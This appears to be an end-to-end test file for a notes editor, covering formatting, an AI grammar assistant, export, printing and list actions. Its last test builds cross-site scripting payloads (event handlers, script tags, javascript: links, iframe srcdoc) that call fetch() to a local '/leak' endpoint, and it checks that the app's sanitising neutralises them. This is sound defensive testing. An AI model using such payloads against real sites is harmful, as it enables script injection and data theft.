import { execFileSync } from 'node:child_process';
import { existsSync } from 'node:fs';
import { readFile } from 'node:fs/promises';
import { marked, type Token, type Tokens } from 'marked';
import type { Page } from 'playwright-core';
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, inject, it } from 'vitest';
import { chatStream } from '../test/fixtures/providers/chatCompletions';
import type { FixtureServer, RecordedRequest } from '../test/fixtures/providers/fixtureServer';
import { openSession, type Session } from './browser';
import {
  LOCAL_MODEL,
  openVorlix,
  passFirstRunSteps,
  startLocalModelServer,
} from './helpers/firstRun';
import { seedChatDatabase } from './helpers/returningUser';

const unexpected = (errors: string[]) =>
  errors.filter((line) => !line.includes('Failed to load resource'));

const FOLDERS_SQL = `DELETE FROM note_folders;
  INSERT INTO note_folders (id, title, is_default, created_at, order_position)
    VALUES ('DEF', 'Misc', 1, 1, 1), ('WRK', 'Work', 0, 2, 2);`;

/** One stored note as SQL, in the default folder unless told. */
function noteSql(note: {
  id: string;
  title: string;
  content: string;
  folder?: string;
  selected?: boolean;
}): string {
  const quote = (text: string) => `'${text.replace(/'/g, "''")}'`;
  return `INSERT INTO note_threads (id, title, content, folder_id, created_at, updated_at, is_selected)
    VALUES (${quote(note.id)}, ${quote(note.title)}, ${quote(note.content)},
      ${quote(note.folder ?? 'DEF')}, 1000, 1000, ${note.selected ? 1 : 0});`;
}

interface NoteRow {
  id: string;
  title: string;
  content: string;
  folder_id: string | null;
  is_archived: number;
  is_selected: number;
}

/**
 * Runs `sql` (when given) and reads every note row, from the port harness in the app's page:
 * the app leaves it first, so that its database worker has given the file up.
 */
async function database(page: Page, base: string, sql = ''): Promise<NoteRow[]> {
  const reader = page;
  await reader.goto(`${base}/__harness/`);
  await reader.waitForFunction(() => document.getElementById('status')?.textContent === 'ready');
  const rows = await reader.evaluate(async (seed) => {
    const db = await window.__ports.sqlite.open('chat.db');
    if (seed) await db.withTransaction(() => db.exec(seed));
    const found = await db.getAll<NoteRow>(
      'SELECT id, title, content, folder_id, is_archived, is_selected FROM note_threads ORDER BY id',
    );
    await db.close();
    return found;
  }, sql);
  return rows;
}

const editorOf = (page: Page) => page.locator('.ProseMirror');

/** How long a poll waits for its state: a first render on a loaded machine can take long. */
const SETTLED = { timeout: 60_000 };

/** Opens the note and waits for its editor to show it (editable unless `readOnly`). */
async function openNote(page: Page, base: string, id: string, readOnly = false): Promise<void> {
  await page.goto(`${base}/notes/${id}`);
  await page.getByTestId('note-editor-screen').waitFor({ timeout: 60_000 });
  await editorOf(page).waitFor();
  await expect
    .poll(() => editorOf(page).getAttribute('contenteditable'), SETTLED)
    .toBe(readOnly ? 'false' : 'true');
}

/** Selects the first occurrence of `word` in the editor, as a drag over it would. */
async function selectWord(page: Page, word: string): Promise<void> {
  await page.evaluate((target) => {
    const root = document.querySelector('.ProseMirror')!;
    const walker = document.createTreeWalker(root, NodeFilter.SHOW_TEXT);
    for (let node = walker.nextNode(); node; node = walker.nextNode()) {
      const at = node.textContent!.indexOf(target);
      if (at < 0) continue;
      (root as HTMLElement).focus();
      window.getSelection()!.setBaseAndExtent(node, at, node, at + target.length);
      return;
    }
    throw new Error(`"${target}" is not in the note`);
  }, word);
  await expect
    .poll(() => page.evaluate(() => window.getSelection()?.toString()), SETTLED)
    .toBe(word);
}

/** Waits until no sheet covers the page, so that the next tap reaches what is under it. */
async function sheetsGone(page: Page) {
  await page.getByLabel('Bottom sheet backdrop').waitFor({ state: 'detached' });
}

/** The header's "More actions", then one row of the note's sheet. */
async function noteAction(page: Page, action: string) {
  await page.getByTestId('note-editor-more').click();
  await page.getByTestId(`note-action-${action}`).click();
}

/** Keeps each page handed to a print frame, as the browser's print dialog would get it. */
async function keepPrintPages(page: Page) {
  await page.addInitScript(() => {
    const own = Object.getOwnPropertyDescriptor(HTMLIFrameElement.prototype, 'srcdoc')!;
    Object.defineProperty(HTMLIFrameElement.prototype, 'srcdoc', {
      configurable: true,
      get() {
        return own.get!.call(this);
      },
      set(value: string) {
        const store = window as unknown as { __printPages?: string[] };
        (store.__printPages ??= []).push(value);
        own.set!.call(this, value);
      },
    });
  });
}
const printPages = (page: Page) =>
  page.evaluate(() => (window as unknown as { __printPages?: string[] }).__printPages ?? []);

/** Exports the open note from its actions sheet and resolves with the downloaded file. */
async function exportNote(page: Page, format: string) {
  await noteAction(page, 'export');
  await page.getByTestId('export-sheet').waitFor();
  const download = page.waitForEvent('download');
  await page.getByTestId(`export-format-${format}`).click();
  const file = await download;
  await expect.poll(() => page.getByTestId('export-sheet').count(), SETTLED).toBe(0);
  return { name: file.suggestedFilename(), path: (await file.path())! };
}

const onPath = (tool: string) => {
  try {
    execFileSync('which', [tool], { stdio: 'ignore' });
    return true;
  } catch {
    return false;
  }
};

describe('the note editor with its toolbar, assistant and actions, and the notes list', () => {
  const base = inject('baseUrl');
  let session: Session;
  let server: FixtureServer;

  beforeAll(async () => {
    if (!existsSync('dist/__harness/index.html')) {
      throw new Error('No port harness in dist/__harness: run "node scripts/build-harness.mjs"');
    }
    server = await startLocalModelServer((request) => {
      const selected = assistantInput(request)?.selected_text;
      const fixes: Record<string, string> = { monday: 'Monday', discus: 'discuss' };
      return chatStream({
        text: [fixes[selected ?? ''] ?? 'Hello there.'],
        model: LOCAL_MODEL,
        usage: { input: 10, output: 2 },
      });
    });
  });
  afterAll(async () => {
    await server.close();
  });
  beforeEach(async () => {
    session = await openSession();
  });
  afterEach(async () => {
    await session.close();
  });

  it('formats through the toolbar and the link dialog, and keeps it all after a reload', async () => {
    await seedChatDatabase(
      session.context,
      base,
      FOLDERS_SQL + noteSql({ id: 'fmtNote0001', title: 'New Note', content: '', selected: true }),
    );
    const { page } = session;
    await openNote(page, base, 'fmtNote0001');
    const { keyboard } = page;
    const tool = (key: string) => page.getByTestId(`note-tool-${key}`).click();

    await editorOf(page).click();
    await keyboard.type('Weekend plans');
    await keyboard.press('Enter');
    await keyboard.type('Buy ');
    await tool('bold');
    await keyboard.type('fresh bread');
    await tool('bold');
    await keyboard.type(' early');
    await keyboard.press('Enter');
    await tool('bullet-list');
    await keyboard.type('eggs');
    await keyboard.press('Enter');
    await keyboard.type('milk');
    await keyboard.press('Enter');
    await keyboard.press('Enter');
    await tool('task-list');
    await keyboard.type('call the bakery');
    await keyboard.press('Enter');
    await keyboard.press('Enter');
    await keyboard.type('See the recipes and the market hours');

    await selectWord(page, 'market');
    await tool('highlight');
    await page.getByTestId('note-highlight-yellow').click();

    await selectWord(page, 'recipes');
    await tool('link');
    await page.getByTestId('note-link-url').fill('example.com/recipes');
    await page.getByTestId('note-link-label').fill('recipes');
    await page.getByTestId('note-link-save').click();
    await page.getByTestId('note-link-dialog').waitFor({ state: 'detached' });

    const checks = (html: string) => {
      expect(html).toContain('Buy <strong>fresh bread</strong> early');
      expect(html).toMatch(/<ul><li><p>eggs<\/p><\/li><li><p>milk<\/p><\/li><\/ul>/);
      expect(html).toMatch(/<ul data-type="taskList">[\s\S]*call the bakery/);
      expect(html).toMatch(/<mark [^>]*rgba\(250, 204, 21, 0\.35\)[^>]*>market<\/mark>/);
      expect(html).toMatch(/<a [^>]*href="https:\/\/example\.com\/recipes"[^>]*>recipes<\/a>/);
    };
    checks(await editorOf(page).innerHTML());

    await page.reload();
    await openNote(page, base, 'fmtNote0001');
    checks(await editorOf(page).innerHTML());
    const [row] = await database(page, base);
    expect(row.title).toBe('Weekend plans');
    checks(row.content);
    expect(unexpected(session.errors)).toEqual([]);
  });

  it('puts an accepted proposal in place of the selection and changes nothing for a discarded one', async () => {
    const { page } = session;
    await page.goto(`${base}/`);
    await passFirstRunSteps(page, { localServer: server.url, localModels: [LOCAL_MODEL] });
    await openVorlix(page);
    const original = '<p>Our team meet on monday to discus the plan.</p><p>Bring notes.</p>';
    await database(
      page,
      base,
      FOLDERS_SQL +
        noteSql({ id: 'aiNote00001', title: 'Team', content: original, selected: true }),
    );
    await openNote(page, base, 'aiNote00001');
    await page.getByTestId('model-picker-button').getByText(LOCAL_MODEL).waitFor();
    const before = assistantRequests(server).length;

    await selectWord(page, 'monday');
    await page.getByTestId('note-tool-ai').click();
    await page.getByTestId('note-assistant-selected-text').getByText('monday').waitFor();
    await page.getByTestId('note-assistant-task-grammar').click();
    await page.getByTestId('note-assistant-proposal-text').getByText('Monday').waitFor();
    await page.getByTestId('note-assistant-replace-selection').click();
    await sheetsGone(page);
    await expect
      .poll(() => editorOf(page).innerText(), SETTLED)
      .toContain('Our team meet on Monday to discus the plan.');

    await selectWord(page, 'discus');
    await page.getByTestId('note-tool-ai').click();
    await page.getByTestId('note-assistant-selected-text').getByText('discus').waitFor();
    await page.getByTestId('note-assistant-task-grammar').click();
    await page.getByTestId('note-assistant-proposal-text').getByText('discuss').waitFor();
    await page.getByTestId('note-assistant-discard').click();
    await page.getByTestId('note-assistant-task-grammar').waitFor();
    await page.getByTestId('note-assistant-close').click();
    await sheetsGone(page);

    const asked = assistantRequests(server).slice(before);
    expect(asked.map((request) => assistantInput(request))).toEqual([
      {
        user_request: 'Fix grammar & spelling',
        note_title: 'Team',
        selected_text: 'monday',
        note_content: null,
      },
      {
        user_request: 'Fix grammar & spelling',
        note_title: expect.any(String),
        selected_text: 'discus',
        note_content: null,
      },
    ]);
    expect(asked.every((request) => request.body?.model === LOCAL_MODEL)).toBe(true);

    const expected = '<p>Our team meet on Monday to discus the plan.</p><p>Bring notes.</p>';
    expect(await editorOf(page).innerHTML()).toBe(expected);
    await page.reload();
    await openNote(page, base, 'aiNote00001');
    expect(await editorOf(page).innerHTML()).toBe(expected);
    const [row] = await database(page, base);
    expect(row.content).toBe(expected);
    expect(unexpected(session.errors)).toEqual([]);
  }, 240_000);

  it('exports the note as Markdown and JSON, offers no PDF the browser cannot make, and prints it', async () => {
    const { page, context } = session;
    await keepPrintPages(page);
    const content =
      '<h2>Packing</h2><p>Take <strong>warm</strong> socks.</p>' +
      '<ul><li><p>boots</p></li><li><p>hat</p></li></ul>' +
      '<ul data-type="taskList"><li data-checked="true"><label><input type="checkbox" checked></label><div><p>passport</p></div></li></ul>';
    await seedChatDatabase(
      context,
      base,
      FOLDERS_SQL + noteSql({ id: 'expNote0001', title: 'Packing', content, selected: true }),
    );
    await openNote(page, base, 'expNote0001');

    const markdown = await exportNote(page, 'markdown');
    expect(markdown.name).toMatch(/^Packing_\d{13}\.md$/);
    const tokens = marked.lexer(await readFile(markdown.path, 'utf8'), { gfm: true });
    const kinds = tokens.filter((token) => token.type !== 'space');
    expect(kinds.map((token) => token.type)).toEqual(['heading', 'paragraph', 'list', 'list']);
    expect((kinds[0] as Tokens.Heading).text).toBe('Packing');
    expect((kinds[1] as Tokens.Paragraph).tokens.map((token: Token) => token.type)).toContain(
      'strong',
    );
    expect((kinds[2] as Tokens.List).items.map((item) => item.text)).toEqual(['boots', 'hat']);
    expect((kinds[3] as Tokens.List).items[0]).toMatchObject({ task: true, checked: true });
    // Either of the reference tools, where the machine has one, reads the same structure.
    for (const tool of ['cmark-gfm', 'pandoc']) {
      if (!onPath(tool)) continue;
      const args = tool === 'pandoc' ? ['-f', 'gfm', '-t', 'html'] : ['-e', 'tasklist'];
      const html = execFileSync(tool, [...args, markdown.path], { encoding: 'utf8' });
      expect(html).toMatch(/<h2[^>]*>Packing<\/h2>/);
      expect(html).toContain('<strong>warm</strong>');
    }

    const json = await exportNote(page, 'json');
    expect(json.name).toMatch(/^Packing_\d{13}\.json$/);
    if (onPath('jq')) {
      const read = (filter: string) =>
        execFileSync('jq', ['-e', '-r', filter, json.path], { encoding: 'utf8' }).trim();
      expect(read('.title')).toBe('Packing');
      expect(read('.date')).toMatch(/^[A-Z][a-z]{2} \d{2}, \d{4}$/);
      expect(read('.content')).toContain('warm');
      expect(read('keys | join(",")')).toBe('content,date,title');
    } else {
      expect(JSON.parse(await readFile(json.path, 'utf8'))).toMatchObject({ title: 'Packing' });
    }

    // The browser makes a PDF only from its print dialog: the sheet offers no PDF tile there,
    // and "Print" below hands the page to that dialog.
    await noteAction(page, 'export');
    await page.getByTestId('export-format-markdown').waitFor();
    expect(await page.getByTestId('export-format-pdf').count()).toBe(0);
    await page.getByTestId('export-sheet-close').click();
    await expect.poll(() => page.getByTestId('export-sheet').count(), SETTLED).toBe(0);

    await noteAction(page, 'print');
    await expect.poll(async () => (await printPages(page)).length, SETTLED).toBe(1);
    const [printed] = await printPages(page);
    expect(printed).toMatch(/^<!DOCTYPE html>/);
    expect(printed).toContain('<strong>warm</strong>');
    expect(printed).toContain('passport');
    // That page as the print dialog's "Save as PDF" makes it.
    const printPage = await context.newPage();
    await printPage.setContent(printed);
    const pdf = await printPage.pdf({ format: 'A4' });
    await printPage.close();
    expect(pdf.subarray(0, 5).toString('latin1')).toBe('%PDF-');
    expect(unexpected(session.errors)).toEqual([]);
  }, 240_000);

  it('moves, duplicates, archives and deletes notes from the list, each kept after a reload', async () => {
    const { page, context } = session;
    const notes = [
      { id: 'lstNote0001', title: 'Groceries', content: '<p>Groceries</p>', selected: true },
      { id: 'lstNote0002', title: 'Budget', content: '<p>Budget</p><p>rent</p>' },
      { id: 'lstNote0003', title: 'Trip', content: '<p>Trip</p>' },
      { id: 'lstNote0004', title: 'Old idea', content: '<p>Old idea</p>' },
    ];
    await seedChatDatabase(context, base, FOLDERS_SQL + notes.map(noteSql).join('\n'));
    const openList = async () => {
      await page.goto(`${base}/notes`);
      await page.getByTestId('notes-list').waitFor({ timeout: 60_000 });
    };
    /**
     * Holds the row until its actions sheet is up, as a finger would, then picks `action`. The
     * pointer goes to the row through its locator, which waits until the row stands still and
     * is what the pointer hits: the list settles its row heights after the first drawing.
     */
    const rowAction = async (id: string, action: string) => {
      const title = notes.find((note) => note.id === id)!.title;
      await page.getByTestId(`note-row-${id}`).hover();
      await page.mouse.down();
      const sheet = page.getByTestId('note-actions-sheet');
      await sheet.waitFor();
      await page.mouse.up();
      await sheet.getByText(title, { exact: true }).waitFor();
      await page.getByTestId(`note-action-${action}`).click();
    };
    const rowsAfterReload = async () => {
      await page.reload();
      await page.getByTestId('notes-list').waitFor({ timeout: 60_000 });
      return database(page, base);
    };
    const byId = (rows: NoteRow[], id: string) => rows.find((row) => row.id === id);

    await openList();
    await rowAction('lstNote0001', 'move');
    await page.getByTestId('move-sheet-folder-select').click();
    await page.getByTestId('move-sheet-folder-WRK').click();
    await page.getByTestId('move-sheet-move').click();
    await sheetsGone(page);
    expect(byId(await rowsAfterReload(), 'lstNote0001')?.folder_id).toBe('WRK');

    await openList();
    await rowAction('lstNote0002', 'duplicate');
    await page.getByText('Note has been duplicated').first().waitFor();
    const afterCopy = await rowsAfterReload();
    expect(afterCopy).toHaveLength(5);
    const copy = afterCopy.find((row) => !notes.some((note) => note.id === row.id));
    expect(copy).toMatchObject({ content: '<p>Budget</p><p>rent</p>', folder_id: 'DEF' });

    await openList();
    await rowAction('lstNote0003', 'archive');
    await page.getByText('Note has been archived').first().waitFor();
    expect(byId(await rowsAfterReload(), 'lstNote0003')?.is_archived).toBe(1);

    await openList();
    await rowAction('lstNote0004', 'delete');
    await page.getByTestId('note-delete-title').getByText('Old idea').waitFor();
    await page.getByTestId('confirm-dialog-confirm').click();
    await page.getByText('Note has been deleted').first().waitFor();
    const afterDelete = await rowsAfterReload();
    expect(byId(afterDelete, 'lstNote0004')).toBeUndefined();
    expect(afterDelete).toHaveLength(4);

    // What the list shows after a last reload: the moved note under Work, the archived one not.
    await openList();
    await page.getByTestId('note-folder-WRK').waitFor();
    await page.getByTestId('note-row-lstNote0001').waitFor();
    expect(await page.getByTestId('note-row-lstNote0003').count()).toBe(0);
    expect(await page.getByTestId('note-row-lstNote0004').count()).toBe(0);
    expect(unexpected(session.errors)).toEqual([]);
  }, 240_000);

  it('opens, prints and exports a note with hostile markup without running any of it', async () => {
    const { page, context } = session;
    const leak = `${server.url}/leak`;
    const run = (what: string) =>
      `window.top.__hostile='${what}';fetch('${leak}/${what}');alert('${what}')`;
    const hostile =
      '<p>Safe <b onmouseover="' +
      run('bold') +
      '">words</b> here.</p>' +
      `<img src=x onerror="${run('img')}">` +
      `<script>${run('script')}</script>` +
      `<p><a href="javascript:${run('link')}">open me</a> and <a href="https://example.com/ok">fine</a></p>` +
      `<p onclick="${run('click')}" onmouseenter="${run('enter')}">press here</p>` +
      `<iframe srcdoc="<script>${run('frame')}</script>"></iframe>` +
      `<svg onload="${run('svg')}"><circle r="4"/></svg>`;
    const dialogs: string[] = [];
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    await keepPrintPages(page);
    await seedChatDatabase(
      context,
      base,
      FOLDERS_SQL + noteSql({ id: 'badNote0001', title: 'Safe', content: hostile, selected: true }),
    );
    const untouched = async (target: Page) => {
      expect(
        await target.evaluate(() => (window as { __hostile?: string }).__hostile),
      ).toBeUndefined();
    };
    const inert = (html: string) => {
      expect(html).toContain('words');
      expect(html).not.toMatch(/<script|onerror|onmouseover|onclick|onmouseenter|onload/i);
      expect(html).not.toMatch(/javascript:/i);
      expect(html).not.toMatch(/<iframe/i);
    };

    // The image makes it a desktop note: it opens read-only, as stored, and nothing in it runs.
    await openNote(page, base, 'badNote0001', true);
    await page.getByTestId('note-protected-banner').waitFor();
    inert(await editorOf(page).innerHTML());
    const shown = page.getByTestId('note-stored-view');
    inert(await shown.innerHTML());
    await shown.getByText('words').hover();
    await shown.getByText('press here').click();
    await shown.getByText('open me').click();
    await untouched(page);

    await noteAction(page, 'print');
    await expect.poll(async () => (await printPages(page)).length, SETTLED).toBe(1);
    const [printed] = await printPages(page);
    inert(printed);
    expect(await page.locator('#vorlix-print-frame').getAttribute('sandbox')).not.toContain(
      'allow-scripts',
    );
    await untouched(page);

    const file = await exportNote(page, 'html');
    const exported = await readFile(file.path, 'utf8');
    inert(exported);
    expect(exported).toContain('href="https://example.com/ok"');
    // The file as the receiving app's browser engine opens it.
    const opened = await context.newPage();
    opened.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    await opened.setContent(exported);
    await opened.getByText('press here').click();
    await untouched(opened);
    await opened.close();

    await untouched(page);
    expect(dialogs).toEqual([]);
    expect(server.requests.filter((request) => request.path.startsWith('/leak'))).toEqual([]);
    // Nothing was written back: a read-only note keeps its stored markup.
    const [row] = await database(page, base);
    expect(row.content).toBe(hostile);
    expect(unexpected(session.errors)).toEqual([]);
  }, 240_000);
});

/** The JSON the note assistant sends as its user message, if the request is one of its own. */
function assistantInput(request: RecordedRequest): Record<string, string | null> | undefined {
  const messages: { role: string; content: unknown }[] = request.body?.messages ?? [];
  const last = messages.at(-1);
  const text =
    typeof last?.content === 'string'
      ? last.content
      : ((last?.content as { text?: string }[] | undefined) ?? []).map((p) => p.text).join('');
  const [head, json] = text.split('\n', 2);
  if (head !== 'NOTE ASSISTANT INPUT (JSON):' || !json) return undefined;
  return JSON.parse(json) as Record<string, string | null>;
}

function assistantRequests(server: FixtureServer): RecordedRequest[] {
  return server.requests.filter((request) => assistantInput(request) !== undefined);
}
